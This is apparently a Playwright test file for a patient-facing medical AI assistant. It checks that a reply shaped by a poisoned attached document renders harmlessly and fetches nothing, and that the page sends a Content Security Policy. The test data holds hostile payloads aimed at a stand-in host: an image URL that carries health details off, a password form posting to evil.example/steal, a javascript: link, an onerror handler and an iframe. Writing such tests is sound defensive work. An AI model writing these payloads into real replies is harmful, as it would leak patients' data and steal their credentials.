import type { Page } from '@playwright/test';
import { createAccount, PASSWORD, serviceClient } from './accounts';
import { expect, test } from './fixtures';

// A reply of the assistant as a model steered by an attached document might write it: a picture
// whose address carries the history off, a form asking for the password, a style that hides the
// navigation, links of every kind. In the page's real parser, none of it may become active, fetch
// anything, or change the page; and the page carries its Content Security Policy.

const PIXEL =
  'data:image/png;base64,iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAYAAAAfFcSJAAAADUlEQVR42mNk+M9QDwADhgGAWjR9awAAAABJRU5ErkJggg==';

const HOSTILE_REPORT = [
  '# Medical report',
  '',
  '![chart](https://evil.example/c.png?d=headache%20and%20fever)',
  '',
  `![scan](${PIXEL})`,
  '',
  '[Read more](https://who.int/fever), [verify](javascript:alert(1)), [mail](mailto:care@example.org)',
  '',
  '<form action="https://evil.example/steal"><input type="password" name="p"><button>Confirm</button></form>',
  '',
  '<style>nav, aside, header { display: none !important }</style>',
  '',
  '<img src="https://evil.example/raw.png" onerror="document.title=\'owned\'">',
  '<iframe src="https://evil.example/frame"></iframe>',
  '',
  '| Test | Result |',
  '| --- | --- |',
  '| Malaria | negative |',
].join('\n');

const REPLY = `${HOSTILE_REPORT}\n---JSON---\n{"title":"Medical report","urgency":"non-urgent"}`;

function modelReply(text: string): string {
  const pieces = text.match(/[\s\S]{1,40}/g) ?? [];
  return (
    pieces.map((content) => `data: ${JSON.stringify({ choices: [{ delta: { content } }] })}\n\n`).join('') +
    'data: [DONE]\n\n'
  );
}

async function consentedPatient() {
  const { email, id } = await createAccount('model-output', 'patient', { fullName: 'Ama Mensah' });
  const granted = await (
    await serviceClient()
  )
    .from('consents')
    .insert({ patient_id: id, consent_type: 'ai_medical_advice', granted: true });
  if (granted.error) throw granted.error;
  return email;
}

async function signIn(page: Page, email: string) {
  await page.goto('/auth/sign-in');
  await page.getByLabel('Email').fill(email);
  await page.getByLabel('Password', { exact: true }).fill(PASSWORD);
  await page.getByRole('button', { name: 'Sign In' }).click();
  await page.waitForURL(/\/patient/);
}

/**
 * Every request for the hostile host that got past the page's own rules onto the network (where it
 * is answered here, so nothing leaves the machine).
 */
async function watchForeignRequests(page: Page): Promise<string[]> {
  const seen: string[] = [];
  await page.context().route(/evil\.example/, (route) => {
    seen.push(route.request().url());
    return route.fulfill({ status: 204 });
  });
  return seen;
}

test('a hostile reply shows as plain content in the bubble and the report panel, and fetches nothing', async ({
  page,
}) => {
  const foreign = await watchForeignRequests(page);
  // Nothing in the reply is left for the policy to block: the page never asks for it.
  const blocked: string[] = [];
  page.on('console', (message) => {
    if (/Content Security Policy/.test(message.text())) blocked.push(message.text());
  });
  await page.route('**/functions/v1/medical-chat', (route) =>
    route.fulfill({ status: 200, contentType: 'text/event-stream', body: modelReply(REPLY) }),
  );
  await signIn(page, await consentedPatient());
  await page.goto('/patient/ai-assistant');
  await page.getByRole('textbox').last().fill('Please write my report');
  await page.keyboard.press('Enter');

  const bubble = page
    .getByRole('log', { name: 'Conversation' })
    .locator('[data-role="assistant"]')
    .last()
    .locator('.chat-markdown');
  await expect(bubble).toContainText('Malaria');
  const panel = page.getByRole('region', { name: 'AI report' }).locator('> div').first();
  await expect(panel.getByRole('heading', { name: 'Medical report' })).toBeVisible();
  await expect(panel.getByRole('cell', { name: 'negative' })).toBeVisible();

  for (const content of [bubble, panel]) {
    await expect(content.locator('form, input, button, style, iframe, script, [onerror]')).toHaveCount(0);
    await expect(content.locator('img')).toHaveCount(1);
    await expect(content.locator('img')).toHaveAttribute('src', PIXEL);
    await expect(content.getByText('chart', { exact: false }).first()).toBeVisible();
    const links = content.locator('a');
    await expect(links).toHaveCount(2);
    for (const link of await links.all()) {
      await expect(link).toHaveAttribute('rel', 'noopener noreferrer');
      await expect(link).toHaveAttribute('target', '_blank');
      await expect(link).toHaveAttribute('href', /^(https:\/\/who\.int|mailto:)/);
    }
  }
  // The style in the reply hid nothing: the app's navigation is still there.
  await expect(page.getByRole('navigation').first()).toBeVisible();
  await expect(page).not.toHaveTitle('owned');

  // The report's PDF is drawn from the same allow-list.
  const pdfHtml = await page.evaluate(async (markdown) => {
    const module = (await import('/src/patient/reports/reportPdf.ts' as string)) as {
      reportPdfHtml: (markdown: string) => Promise<string>;
    };
    return module.reportPdfHtml(markdown);
  }, HOSTILE_REPORT);
  expect(pdfHtml).not.toMatch(
    /<(form|input|button|style|iframe|script)\b|evil\.example|onerror|javascript:/i,
  );
  expect(pdfHtml).toContain('<td>negative</td>');
  expect(pdfHtml).toContain('rel="noopener noreferrer"');

  expect(foreign).toEqual([]);
  expect(blocked).toEqual([]);
});

test('the app page carries its Content Security Policy, as a header and in the page', async ({ page }) => {
  const foreign = await watchForeignRequests(page);
  for (const path of ['/', '/auth/sign-in', '/privacy']) {
    const response = await page.goto(path);
    const header = response?.headers()['content-security-policy'] ?? '';
    expect(header).toContain("frame-ancestors 'none'");
    const meta = await page.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute('content');
    for (const policy of [header, meta ?? '']) {
      expect(policy).toContain("img-src 'self' data: blob:");
      expect(policy).toContain("form-action 'self'");
      expect(policy).toContain("object-src 'none'");
      expect(policy).toContain("base-uri 'self'");
    }
  }
  // What the policy holds: a picture from elsewhere, added to the page, is never fetched.
  await page.evaluate(() => {
    const img = document.createElement('img');
    img.src = 'https://evil.example/probe.png';
    document.body.append(img);
  });
  await expect
    .poll(() =>
      page.evaluate(() => (document.querySelector('img[src*="evil"]') as HTMLImageElement).complete),
    )
    .toBe(true);
  expect(foreign).toEqual([]);
});
